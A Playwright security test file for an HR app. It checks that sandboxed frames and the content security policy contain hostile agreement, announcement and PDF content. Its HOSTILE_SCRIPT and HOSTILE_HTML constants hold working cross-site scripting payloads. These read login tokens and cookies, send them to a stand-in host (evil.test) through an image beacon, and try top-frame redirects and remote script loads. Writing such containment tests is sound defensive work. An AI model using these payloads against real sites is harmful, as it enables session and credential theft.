import {
  type APIRequestContext,
  type FrameLocator,
  type Locator,
  type Page,
  type Route,
} from '@playwright/test';

import { expect, test } from './fixtures';

import { currentRoute, documentsSent, domQuiet, expectRoute, hearAppMessages } from './helpers';
import { hostilePdfBase64 } from './hostilePdf';
import {
  API,
  apiToken,
  callProcedure,
  companyOf,
  DEMO_PASSWORD,
  prepareDevice,
  RECOGNISED_DEVICE,
  signInRecognised,
  signInWithPassword,
} from './session';

// The agreement's frame is named by its English title; the announcement's by its own.
const AGREEMENT_TITLE = 'Terms and conditions';

// Every address the hostile content reaches for; any request there is recorded.
const EVIL = 'http://evil.test';

// Tries every way out of the page, each on its own so that one refusal does not stop the rest.
// `__hostileRan` is the page's own marker: it shows whether the script ran at all.
const HOSTILE_SCRIPT = `(function () {
  window.__hostileRan = true;
  var leaked = [];
  var tries = [
    function () { top.__hostile = 'top'; },
    function () { parent.__hostile = 'parent'; },
    function () { leaked.push(top.localStorage.getItem('ACCOUNT_LOGIN')); },
    function () { leaked.push(top.document.cookie); },
    function () { top.localStorage.setItem('HOSTILE', 'top'); },
    function () { localStorage.setItem('HOSTILE', 'own'); },
    function () { sessionStorage.setItem('HOSTILE', 'own'); },
    function () { document.cookie = 'hostile=1'; },
    function () { indexedDB.open('hostile'); },
    function () { leaked.push(parent.document.documentElement.outerHTML); },
    function () { window.open('${EVIL}/popup'); },
    function () { document.getElementById('hostile-form').submit(); },
    function () { document.getElementById('hostile-link').click(); },
    function () { top.location.href = '${EVIL}/top'; },
    function () { parent.location.replace('${EVIL}/parent'); },
  ];
  tries.forEach(function (attempt) { try { attempt(); } catch (error) {} });
  leaked = leaked.filter(Boolean);
  if (leaked.length) new Image().src = '${EVIL}/leak?d=' + encodeURIComponent(leaked.join('|'));
  try { parent.postMessage('hostile-ran', '*'); } catch (error) {}
})();`;

const HOSTILE_HTML = `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="2;url=${EVIL}/refresh">
<base href="${EVIL}/">
<link rel="stylesheet" href="${EVIL}/style.css">
<script src="${EVIL}/remote.js"></script>
<script>${HOSTILE_SCRIPT}</script>
</head><body>
<p>Hostile terms of use</p>
<img src="${EVIL}/pixel.png" alt="">
<img src="x" onerror="window.__hostileRan = true; top.__hostile = 'onerror'">
<svg onload="top.__hostile = 'svg'"></svg>
<iframe src="${EVIL}/frame"></iframe>
<iframe src="/" id="own-app"></iframe>
<object data="${EVIL}/object"></object>
<form id="hostile-form" action="${EVIL}/form" method="post" target="_top"><input name="x" value="1"></form>
<a id="hostile-link" href="${EVIL}/link" target="_blank">Read more</a>
</body></html>`;

interface Watch {
  requests: string[];
  popups: string[];
  dialogs: string[];
}

/** Records what the content reaches outside its page: requests out, pop-ups, dialogs. */
async function watchEscapes(page: Page): Promise<Watch> {
  const watch: Watch = { requests: [], popups: [], dialogs: [] };
  await page.context().route(`${EVIL}/**`, (route) => {
    watch.requests.push(new URL(route.request().url()).pathname);
    return route.fulfill({ status: 204, body: '' });
  });
  page.context().on('page', (popup) => watch.popups.push(popup.url()));
  page.on('dialog', (dialog) => {
    watch.dialogs.push(dialog.type());
    void dialog.dismiss();
  });
  // The hostile script's last step tells the app's window it ran; the app itself ignores it.
  // The app's policy stops the content's refresh as a frame it may not load: the app's window
  // hears of each one stopped.
  await page.addInitScript((evil) => {
    window.addEventListener('message', (event) => {
      if (event.data === 'hostile-ran')
        (window as { __sawHostileRun?: boolean }).__sawHostileRun = true;
    });
    if (window !== window.parent) return;
    const own = window as { __framesStopped?: number };
    own.__framesStopped = 0;
    document.addEventListener('securitypolicyviolation', (event) => {
      if (event.violatedDirective === 'frame-src' && event.blockedURI.startsWith(evil))
        own.__framesStopped = (own.__framesStopped ?? 0) + 1;
    });
  }, EVIL);
  await hearAppMessages(page);
  return watch;
}

/** How many times a content's refresh has fired: sent out to be answered, or stopped. */
const refreshes = async (page: Page, watch: Watch) =>
  watch.requests.filter((path) => path === '/refresh').length +
  (await page.evaluate(() => (window as { __framesStopped?: number }).__framesStopped ?? 0));

/**
 * The content's refresh can never come: the framed page holds no refresh of its own, and none
 * was sent out or stopped meanwhile.
 */
async function refreshNeverComes(page: Page, watch: Watch, frame: FrameLocator) {
  await expect(frame.locator('meta[http-equiv="refresh" i]')).toHaveCount(0);
  expect(await refreshes(page, watch)).toBe(0);
}

/** What the app's origin keeps, and the markers the content would set in the app's window. */
function appState(page: Page) {
  return page.evaluate(async () => {
    const own = window as unknown as Record<string, unknown>;
    return {
      local: Object.fromEntries(
        Object.keys(localStorage)
          .sort()
          .map((key) => [key, localStorage.getItem(key)]),
      ),
      session: Object.fromEntries(
        Object.keys(sessionStorage)
          .sort()
          .map((key) => [key, sessionStorage.getItem(key)]),
      ),
      cookie: document.cookie,
      databases: (await indexedDB.databases()).map((db) => db.name).sort(),
      marker: own.__hostile ?? null,
      url: location.href,
    };
  });
}

/** Whether the content's own script ran inside the frame that shows it. */
async function ranInFrame(frame: Locator) {
  const content = await (await frame.elementHandle())?.contentFrame();
  expect(content, 'the content frame').toBeTruthy();
  return content!.evaluate(() => (window as { __hostileRan?: boolean }).__hostileRan === true);
}

/** The real reply with one field of its first row replaced. */
async function replaceFirstRow(route: Route, changes: Record<string, unknown>) {
  const reply = await route.fetch();
  const body = (await reply.json()) as { data: Record<string, unknown>[] };
  expect(body.data.length, 'the server sent a row to replace').toBeGreaterThan(0);
  body.data[0] = { ...body.data[0], ...changes };
  await route.fulfill({ response: reply, json: body });
}

/** One gateway reply of this procedure is replaced; every other call goes to the server. */
async function replaceProcedureReply(page: Page, proc: string, changes: Record<string, unknown>) {
  await page.route('**/api/dso/callproc', async (route) => {
    const body = route.request().postDataJSON() as { proc?: string };
    if (body.proc === proc) await replaceFirstRow(route, changes);
    else await route.fallback();
  });
}

async function firstAnnouncementId(request: APIRequestContext) {
  const rows = (
    await callProcedure(request, await apiToken(request), 'mb_announcement_get_list', [1, 15])
  ).data;
  expect(rows.length).toBeGreaterThan(0);
  return String(rows[0].ID);
}

async function navigate(page: Page, name: string, params?: unknown) {
  await page.evaluate(
    ([route, routeParams]) => {
      const hooks = (
        globalThis as unknown as {
          __staffora: { navigationRef: { navigate: (name: string, params?: unknown) => void } };
        }
      ).__staffora;
      hooks.navigationRef.navigate(route as string, routeParams);
    },
    [name, params] as const,
  );
}

/**
 * Waits for the content's last timed move (`timedMove`) and for the page to stand still after
 * it, then checks everything the content could have reached.
 */
async function expectContained(
  page: Page,
  watch: Watch,
  before: Awaited<ReturnType<typeof appState>>,
  route: string,
  timedMove: () => Promise<void>,
) {
  await timedMove();
  await domQuiet(page);
  const after = await appState(page);
  expect(after).toEqual(before);
  // The content may have run before the first look: what it would leave is checked as such.
  expect(Object.keys(after.local)).not.toContain('HOSTILE');
  expect(Object.keys(after.session)).not.toContain('HOSTILE');
  expect(after.cookie).not.toContain('hostile');
  expect(after.databases).not.toContain('hostile');
  expect(after.marker).toBeNull();
  expect(page.url()).toBe(before.url);
  expect(await currentRoute(page)).toBe(route);
  expect(watch.popups).toEqual([]);
  expect(watch.dialogs).toEqual([]);
  expect(watch.requests.filter((path) => path.startsWith('/leak'))).toEqual([]);
}

for (const mode of ['under the policy the app is served with', 'in the sandbox alone'] as const) {
  test.describe(`hostile pages ${mode}`, () => {
    const sandboxOnly = mode === 'in the sandbox alone';
    // With the policy off, the content's scripts do run in their frame: only the sandbox
    // stands between them and the app.
    test.use({ bypassCSP: sandboxOnly });

    test('an agreement and an announcement body reach nothing of the app', async ({
      page,
      request,
    }) => {
      const announcement = await firstAnnouncementId(request);
      const watch = await watchEscapes(page);
      await replaceProcedureReply(page, 'mb_get_login_agreement', {
        CONFIRM_YN: 'N',
        CONTENT: HOSTILE_HTML,
      });
      await prepareDevice(page, {
        language: 'eng',
        deviceId: RECOGNISED_DEVICE,
        company: await companyOf(request, 'VN'),
      });
      await page.goto('/');
      await expectRoute(page, 'Login');
      await signInWithPassword(page, 'VN1002', DEMO_PASSWORD);
      await expectRoute(page, 'AgreementScreen');
      const agreement = page.locator(`iframe[title="${AGREEMENT_TITLE}"]`);
      await expect(agreement.contentFrame().getByText('Hostile terms of use')).toBeVisible();
      const before = await appState(page);
      // The content's refresh would come two seconds after it loaded: it never does.
      await expectContained(page, watch, before, 'AgreementScreen', () =>
        refreshNeverComes(page, watch, agreement.contentFrame()),
      );
      await expect(agreement.contentFrame().getByText('Hostile terms of use')).toBeVisible();
      expect(await ranInFrame(agreement)).toBe(sandboxOnly);

      await page.unroute('**/api/dso/callproc');
      await replaceProcedureReply(page, 'mb_announcement_get_detail', {
        DESCRIPTION_FULL: HOSTILE_HTML,
      });
      await navigate(page, 'NotificationDetailsScreen', { id: announcement });
      await expectRoute(page, 'NotificationDetailsScreen');
      // The body's frame is named after the announcement; the agreement's stays beneath.
      const body = page.locator(`iframe[title]:not([title="${AGREEMENT_TITLE}"])`);
      await expect(body.contentFrame().getByText('Hostile terms of use')).toBeAttached();
      const shown = await appState(page);
      await expectContained(page, watch, shown, 'NotificationDetailsScreen', () =>
        refreshNeverComes(page, watch, body.contentFrame()),
      );
      await expect(body.contentFrame().getByText('Hostile terms of use')).toBeAttached();
      expect(await ranInFrame(body)).toBe(sandboxOnly);

      const sawRun = await page.evaluate(
        () => (window as { __sawHostileRun?: boolean }).__sawHostileRun === true,
      );
      expect(sawRun).toBe(sandboxOnly);
      if (!sandboxOnly) {
        // Under the policy nothing of the content loads at all, not even a picture, nor the
        // app itself inside the content.
        expect(watch.requests).toEqual([]);
        const appOrigin = new URL(page.url()).origin;
        const framedApp = page
          .frames()
          .filter((frame) => frame !== page.mainFrame() && frame.url().startsWith(appOrigin));
        expect(framedApp.map((frame) => frame.url())).toEqual([]);
      }
    });
  });
}

test('a PDF with script, launch and link actions does nothing in either viewer', async ({
  page,
  request,
}) => {
  const contracts = await request.get(`${API.G}user/contract`, {
    headers: { Authorization: `Bearer ${await apiToken(request)}` },
  });
  const rows = ((await contracts.json()) as { data: Record<string, string>[] }).data;
  const contract = rows.find((row) => !row.PARENID && row.PATH)!;
  expect(contract, 'a contract with a document').toBeTruthy();
  const watch = await watchEscapes(page);
  // The server's own reply, its document swapped for the hostile one.
  await page.route(/\/api\/report\/(pdf|pdfbylink)$/, async (route) =>
    route.fulfill({ response: await route.fetch(), body: hostilePdfBase64() }),
  );
  await signInRecognised(page, await companyOf(request, 'VN'));

  // The contract viewer: pdf.js inside the sandboxed frame.
  await page.getByRole('button', { name: 'Labor contract', exact: true }).click();
  await expectRoute(page, 'LabourContractType');
  await page.getByRole('button', { name: contract.CONTRACT_TYPE, exact: true }).click();
  await expectRoute(page, 'LabourContract');
  await page.getByRole('button', { name: `PDF ${contract.CONTRACT_NO}`, exact: true }).click();
  await expectRoute(page, 'LabourContractDetails');
  const viewer = page.frameLocator('iframe');
  await expect(viewer.locator('.caption')).toHaveText(['Trang 1 / 1']);
  const before = await appState(page);
  // A touch on the links that cover the page follows none of them.
  // The page's drawings let touches through to the page area, which takes them.
  await viewer.locator('canvas').click({ force: true });
  await viewer.locator('canvas').click({ force: true, position: { x: 5, y: 5 } });
  // The viewer's timed move is the app's: the document again, half a second after the page.
  const viewerFrame = await (await page.locator('iframe').elementHandle())!.contentFrame();
  await expectContained(page, watch, before, 'LabourContractDetails', () =>
    expect.poll(() => documentsSent(viewerFrame!)).toBe(1),
  );

  // The app's own viewer: pdf.js in the app's page, drawing on canvases only.
  await page.goBack();
  await page.goBack();
  await page.goBack();
  await expectRoute(page, 'Home');
  await page.getByRole('tab', { name: 'Working time', exact: true }).click();
  await expectRoute(page, 'WorkingTime');
  await page.getByRole('button', { name: 'Working hours View PDF' }).click();
  await expectRoute(page, 'WorkingTimePdfScreen');
  const canvas = page.locator('canvas').first();
  await expect(canvas).toBeVisible();
  // The document was read and drawn: its one dark block shows.
  await expect
    .poll(() =>
      canvas.evaluate((element) => {
        const drawn = element as HTMLCanvasElement;
        const pixels = drawn.getContext('2d')!.getImageData(0, 0, drawn.width, drawn.height).data;
        let dark = 0;
        for (let i = 0; i < pixels.length; i += 4) if (pixels[i] < 128) dark += 1;
        return dark;
      }),
    )
    .toBeGreaterThan(100);
  const shown = await appState(page);
  await canvas.click();
  await canvas.click({ position: { x: 5, y: 5 } });
  // The app's own viewer has no timed move: what the touches set off is all there is.
  await expectContained(page, watch, shown, 'WorkingTimePdfScreen', async () => {});
  expect(watch.requests).toEqual([]);
});
